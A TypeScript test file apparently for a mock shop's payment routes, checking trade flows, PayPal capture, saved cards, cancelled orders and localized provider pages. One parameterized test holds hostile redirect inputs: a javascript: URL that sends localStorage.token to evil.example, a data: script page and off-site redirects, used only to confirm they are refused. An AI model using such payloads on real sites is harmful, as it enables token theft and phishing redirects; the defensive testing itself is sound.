// @vitest-environment node
import { describe, expect, it } from 'vitest';
import { cancelOrder, ordersOf } from '../../data/order_store';
import { ROUTE_BASE, routeCaller } from '../../test_support/route_caller';
import { paymentMethodRoutes } from '../account/routes_payment_method';
import { orderSubmitRoutes } from '../order/routes_order_submit';
import { payOpenRoutes, payRoutes } from './routes_pay';
import type { RouteContext } from '../../route_types';

const BASE = ROUTE_BASE;
const all = { ...orderSubmitRoutes, ...payRoutes, ...payOpenRoutes, ...paymentMethodRoutes };
/** Each token names a member of its own; "pay-seeded" the fixture member. */
const memberOf = (token: string) => (token === 'pay-seeded' ? 10001 : 1000 + token.charCodeAt(token.length - 1));

const call = routeCaller(all, memberOf);

function order(token: string): { orderNo: string; orderId: string } {
  return call('/order/submitOrder', { submitItemParamList: [{ spuCode: 'SPU-AMER', skuCode: 'AMER-R', buyNum: 1 }], payFrom: 3 }, token);
}
const paid = (token: string, orderNo: string) => call('/customer/pay/checkOrderPayStatus', { orderNo }, token);
const tradeOf = (url: string, key: string) => new URL(url).searchParams.get(key) ?? '';
/** The member's binding of its card ending in `last4`, as the payment-method list names it. */
const bindingOf = (token: string, last4: string): string =>
  (call('/member/payment/list', {}, token) as { bindCardList: { bindPaymentId: string; accountNo: string }[] }).bindCardList.find((m) =>
    m.accountNo.endsWith(last4),
  )!.bindPaymentId;

describe('the stand-in payments', () => {
  it('pays only when the provider page pays; a failed or cancelled trade leaves the order unpaid', () => {
    const o = order('pay-a');
    const start = call(
      '/customer/pay/common/app',
      { orderNo: o.orderNo, orderId: o.orderId, methodNo: 'M-CARD', frontUrl: '', payChannel: '' },
      'pay-a',
    );
    expect(start.redirectUrl).toMatch(/^http:\/\/127\.0\.0\.1:1\/h5\/pay\/provider\?trade=T/);
    const trade = tradeOf(start.redirectUrl, 'trade');
    expect(call('/h5/pay/act', { action: 'fail', trade })).toEqual({ ok: true, status: 'failed' });
    expect(paid('pay-a', o.orderNo)).toBe(false);
    // A finished trade cannot be paid afterwards.
    expect(call('/h5/pay/act', { action: 'pay', trade }).ok).toBe(false);
    const again = tradeOf(call('/customer/pay/common/app', { orderNo: o.orderNo, methodNo: 'M-CARD' }, 'pay-a').redirectUrl, 'trade');
    call('/h5/pay/act', { action: 'pay', trade: again });
    expect(paid('pay-a', o.orderNo)).toBe(true);
    expect(call('/customer/pay/common/app', { orderNo: o.orderNo, methodNo: 'M-CARD' }, 'pay-a')).toMatchObject({ busCode: 'PAY_FAILED' });
  });

  it("tells a page the order's amount in its store's money, in the order of the page's language", () => {
    const o = order('pay-n');
    const start = call('/customer/pay/common/app', { orderNo: o.orderNo, methodNo: 'M-CARD' }, 'pay-n');
    const trade = tradeOf(start.redirectUrl, 'trade');
    expect(call('/h5/pay/act', { action: 'look', trade, language: 'fr' }).amount).toBe('3,00\u00a0S$');
    expect(call('/h5/pay/act', { action: 'look', trade }).amount).toBe('S$3.00');
  });

  it('pays a seeded order that awaits payment, as it pays a submitted one', () => {
    const unpaid = ordersOf(10001).find((o) => o.stage === 'unpaid')!;
    const start = call(
      '/customer/pay/common/app',
      { orderNo: unpaid.orderNo, methodNo: 'M-CARD', frontUrl: '', payChannel: '' },
      'pay-seeded',
    );
    call('/h5/pay/act', { action: 'pay', trade: tradeOf(start.redirectUrl, 'trade') });
    expect(ordersOf(10001).find((o) => o.orderNo === unpaid.orderNo)?.stage).toBe('paid');
    const done = ordersOf(10001).find((o) => o.stage === 'completed')!;
    expect(call('/customer/pay/common/app', { orderNo: done.orderNo, methodNo: 'M-CARD' }, 'pay-seeded')).toMatchObject({
      busCode: 'PAY_FAILED',
    });
  });

  it("refuses another member's order, an unknown method and a missing login", () => {
    const o = order('pay-b');
    expect(call('/customer/pay/common/app', { orderNo: o.orderNo, methodNo: 'M-CARD' }, 'pay-c')).toMatchObject({ code: 400 });
    expect(call('/customer/pay/payermax/app', { orderNo: o.orderNo, methodNo: 'NOPE' }, 'pay-b')).toMatchObject({ code: 400 });
    expect(call('/customer/pay/paypal/app', { orderNo: o.orderNo, methodNo: 'M-PAYPAL' })).toMatchObject({ code: 401 });
  });

  it('captures a PayPal order only after its approval, for its own member', () => {
    const o = order('pay-d');
    const { redirectUrl } = call(
      '/customer/pay/paypal/app',
      { orderNo: o.orderNo, orderId: o.orderId, methodNo: 'M-PAYPAL', frontUrl: `${BASE}/h5/#/paypalCapture` },
      'pay-d',
    );
    const token = tradeOf(redirectUrl, 'token');
    expect(call('/customer/pay/paypal/capture', null, 'pay-d', `tradeNo=${token}`)).toMatchObject({ busCode: 'PAY_FAILED' });
    call('/h5/pay/act', { action: 'approve', trade: token });
    expect(call('/customer/pay/paypal/capture', null, 'pay-e', `tradeNo=${token}`)).toMatchObject({ code: 400 });
    expect(call('/customer/pay/paypal/capture', null, 'pay-d', `tradeNo=${token}`)).toBe(true);
    expect(paid('pay-d', o.orderNo)).toBe(true);
  });

  it('pays at once with a linked PayPal account or a bound card, and on the H5 pages with the token of the order', () => {
    const a = order('pay-f');
    expect(call('/customer/pay/paypal/app', { orderNo: a.orderNo, methodNo: 'M-PAYPAL-LINKED' }, 'pay-f').redirectUrl).toBeNull();
    expect(paid('pay-f', a.orderNo)).toBe(true);
    const b = order('pay-f');
    call(
      '/customer/pay/alipay/cardPay/app',
      { orderNo: b.orderNo, orderId: b.orderNo, methodNo: 'M-ALI-BOUND', paymentBindId: bindingOf('pay-f', '4242') },
      'pay-f',
    );
    expect(paid('pay-f', b.orderNo)).toBe(true);
    const c = order('pay-f');
    expect(call('/h5/pay/act', { action: 'h5pay', orderNo: c.orderNo, token: 'pay-g' }).ok).toBe(false);
    expect(call('/h5/pay/act', { action: 'h5cancel', orderNo: c.orderNo, token: 'pay-f' }).ok).toBe(true);
    expect(paid('pay-f', c.orderNo)).toBe(false);
    expect(call('/h5/pay/act', { action: 'h5pay', orderNo: c.orderNo, token: 'pay-f' }).ok).toBe(true);
    expect(paid('pay-f', c.orderNo)).toBe(true);
  });

  it.each([
    ['a script', 'javascript:fetch("//evil.example/?"+localStorage.token)'],
    ['a script in another case, after a space', ' JavaScript:alert(1)'],
    ['a data page', 'data:text/html,<script>alert(1)</script>'],
    ['another site', 'https://evil.example/h5/#/payerMaxEnd'],
    ['another site behind a user name of the H5 host', 'http://127.0.0.1:1@evil.example/h5/#/payerMaxEnd'],
    ['an address that does not parse', 'http://'],
  ])('refuses to start a trade whose front page is %s', (_, frontUrl) => {
    const o = order('pay-h');
    for (const path of ['/customer/pay/common/app', '/customer/pay/payermax/app', '/customer/pay/paypal/app'])
      expect(
        call(path, { orderNo: o.orderNo, methodNo: path.includes('paypal') ? 'M-PAYPAL' : 'M-CARD', frontUrl }, 'pay-h'),
      ).toMatchObject({
        code: 400,
      });
    // The H5 site's own end page, or none, starts.
    const start = call(
      '/customer/pay/payermax/app',
      { orderNo: o.orderNo, methodNo: 'M-CARD', frontUrl: `${BASE}/h5/#/payerMaxEnd` },
      'pay-h',
    );
    expect(call('/h5/pay/act', { action: 'look', trade: tradeOf(start.redirectUrl, 'trade') }).frontUrl).toBe(`${BASE}/h5/#/payerMaxEnd`);
  });

  it('pays an order once: a second trade on it is refused when it would pay, and says why', () => {
    const o = order('pay-i');
    const first = tradeOf(call('/customer/pay/common/app', { orderNo: o.orderNo, methodNo: 'M-CARD' }, 'pay-i').redirectUrl, 'trade');
    const second = tradeOf(call('/customer/pay/payermax/app', { orderNo: o.orderNo, methodNo: 'M-CARD' }, 'pay-i').redirectUrl, 'trade');
    const paypal = tradeOf(call('/customer/pay/paypal/app', { orderNo: o.orderNo, methodNo: 'M-PAYPAL' }, 'pay-i').redirectUrl, 'token');
    call('/h5/pay/act', { action: 'approve', trade: paypal });
    expect(call('/h5/pay/act', { action: 'pay', trade: first })).toEqual({ ok: true, status: 'paid' });
    expect(call('/h5/pay/act', { action: 'pay', trade: second })).toEqual({
      ok: false,
      status: 'failed',
      message: 'The order is paid already',
    });
    expect(call('/customer/pay/paypal/capture', null, 'pay-i', `tradeNo=${paypal}`)).toMatchObject({
      busCode: 'PAY_FAILED',
      busMessage: 'The order is paid already',
    });
    expect(call('/h5/pay/act', { action: 'look', trade: second }).status).toBe('failed');
    expect(call('/h5/pay/act', { action: 'h5pay', orderNo: o.orderNo, token: 'pay-i' })).toEqual({
      ok: false,
      message: 'The order is paid already',
    });
    expect(paid('pay-i', o.orderNo)).toBe(true);
  });

  it('never pays a cancelled order, however its trade was started before the cancel', () => {
    const o = order('pay-j');
    const trade = tradeOf(call('/customer/pay/common/app', { orderNo: o.orderNo, methodNo: 'M-CARD' }, 'pay-j').redirectUrl, 'trade');
    const paypal = tradeOf(call('/customer/pay/paypal/app', { orderNo: o.orderNo, methodNo: 'M-PAYPAL' }, 'pay-j').redirectUrl, 'token');
    call('/h5/pay/act', { action: 'approve', trade: paypal });
    expect(cancelOrder(memberOf('pay-j'), o.orderNo, null, null)).toMatchObject({ stage: 'cancelled' });
    const refusal = { ok: false, status: 'failed', message: 'The order has been cancelled' };
    expect(call('/h5/pay/act', { action: 'pay', trade })).toEqual(refusal);
    expect(call('/customer/pay/paypal/capture', null, 'pay-j', `tradeNo=${paypal}`)).toMatchObject({
      busMessage: 'The order has been cancelled',
    });
    expect(call('/h5/pay/act', { action: 'h5pay', orderNo: o.orderNo, token: 'pay-j' }).ok).toBe(false);
    for (const [path, methodNo] of [
      ['/customer/pay/common/app', 'M-CARD'],
      ['/customer/pay/paypal/app', 'M-PAYPAL-LINKED'],
    ])
      expect(call(path, { orderNo: o.orderNo, methodNo }, 'pay-j')).toMatchObject({ busMessage: 'The order has been cancelled' });
    expect(ordersOf(memberOf('pay-j')).find((x) => x.orderNo === o.orderNo)?.stage).toBe('cancelled');
    expect(paid('pay-j', o.orderNo)).toBe(false);
  });

  it("pays with a saved card only when it is one of the member's cards now", () => {
    const o = order('pay-k');
    const cardPay = (paymentBindId: string) =>
      call('/customer/pay/alipay/cardPay/app', { orderNo: o.orderNo, methodNo: 'M-ALI-BOUND', paymentBindId }, 'pay-k');
    const notSaved = { busCode: 'PAY_FAILED', busMessage: 'This card is not saved to your account' };
    const [visa, mastercard] = [bindingOf('pay-k', '4242'), bindingOf('pay-k', '5454')];
    // Another member's card of the same number has a binding of its own, which pays nothing here.
    expect(bindingOf('pay-l', '4242')).not.toBe(visa);
    expect(cardPay(bindingOf('pay-l', '4242'))).toMatchObject(notSaved);
    expect(call('/member/payment/unbindPaymentCard', { bindPaymentId: visa }, 'pay-k')).toBe(true);
    expect(cardPay(visa)).toMatchObject(notSaved);
    expect(paid('pay-k', o.orderNo)).toBe(false);
    // Another member's removal leaves this one's card.
    expect(call('/member/payment/unbindPaymentCard', { bindPaymentId: bindingOf('pay-l', '5454') }, 'pay-l')).toBe(true);
    expect(cardPay(mastercard)).toMatchObject({ redirectUrl: null });
    expect(paid('pay-k', o.orderNo)).toBe(true);
  });

  it('lists a method of every channel, card and pay at store first, amounts in cents', () => {
    const list = call('/customer/pay/type/list', { orderPayableMoney: 5 });
    expect(list.maxPointSize).toBe(2);
    expect(list.payMethodDetailDTOS.slice(0, 2).map((m: { showName: string }) => m.showName)).toEqual(['Credit card', 'Pay at store']);
    const channels = new Set(
      list.payMethodDetailDTOS.map(
        (m: { overSeaDetailDTO: { payChannelValue: string } | null }) => m.overSeaDetailDTO?.payChannelValue ?? null,
      ),
    );
    expect(channels).toEqual(new Set([null, 'PAYPAL', 'PAYERMAX', 'ALIPAY', 'ADYEN', 'PAYCOOLS']));
  });

  it("offers what the order and the member can use, in the store's market: no pay at store for a delivery, no removed card", () => {
    const names = (body: Record<string, unknown>, token: string) =>
      (call('/customer/pay/type/list', { orderPayableMoney: 5, ...body }, token).payMethodDetailDTOS as { showName: string }[]).map(
        (m) => m.showName,
      );
    expect(names({ tookFoodMode: 0 }, 'pay-m')).toEqual(expect.arrayContaining(['Pay at store', 'Saved card']));
    expect(names({ tookFoodMode: 2 }, 'pay-m')).not.toContain('Pay at store');
    call('/member/payment/unbindPaymentCard', { bindPaymentId: bindingOf('pay-m', '4242') }, 'pay-m');
    expect(names({ tookFoodMode: 0 }, 'pay-m')).not.toContain('Saved card');
    // A store in Seoul answers in won, which has no decimals.
    const seoul = call('/customer/pay/type/list', { orderPayableMoney: 5000, shopMdCode: 5201, tookFoodMode: 0 }, 'pay-m');
    expect(seoul.maxPointSize).toBe(0);
    expect(seoul.payMethodDetailDTOS[0]).toMatchObject({ currency: 'KRW', contryCode: 'KR' });
  });
});

describe("the providers' pages in the app's language", () => {
  it.each([
    [
      '/h5/pay/provider',
      'trade=T1&language=it',
      ['<h1>Paga il tuo ordine</h1>', '>Fallisci</button>', '"Pagamento non riuscito"', '"Ordine {no}"'],
    ],
    [
      '/h5/pay/payermax',
      'trade=T1&language=nl',
      ['<h1>PayerMax-kassa</h1>', '>Betalen met ShopeePay</a>', '>SCB Easy downloaden</a>', '"Betaald"'],
    ],
    ['/h5/pay/paypal', 'token=T1&language=ar', ['<h1>وافق على الدفع</h1>', '>إلغاء والعودة</button>', '"تمت الموافقة"']],
    ['/h5/pay/provider', 'trade=T1&language=xx', ['<h1>Pay your order</h1>', '"Payment failed"']],
    ['/h5/pay/paypal', 'token=T1', ['<h1>Approve your payment</h1>', '>Cancel and return</button>']],
  ])('%s?%s', (path, query, shown) => {
    const html = String((call(path, undefined, undefined, query) as { body: string }).body);
    for (const text of shown) expect(html).toContain(text);
  });

  it("names the language of the app's request on the page's address", () => {
    const o = order('pay-l');
    const { redirectUrl } = all['/customer/pay/common/app'].handle({
      path: '/customer/pay/common/app',
      body: { orderNo: o.orderNo, methodNo: 'M-CARD' },
      headers: { token: 'pay-l', language: 'pt' },
      member: { memberId: memberOf('pay-l'), memberType: 1 },
      h5Url: `${BASE}/h5`,
    } as unknown as RouteContext) as { redirectUrl: string };
    expect(new URL(redirectUrl).searchParams.get('language')).toBe('pt');
  });
});
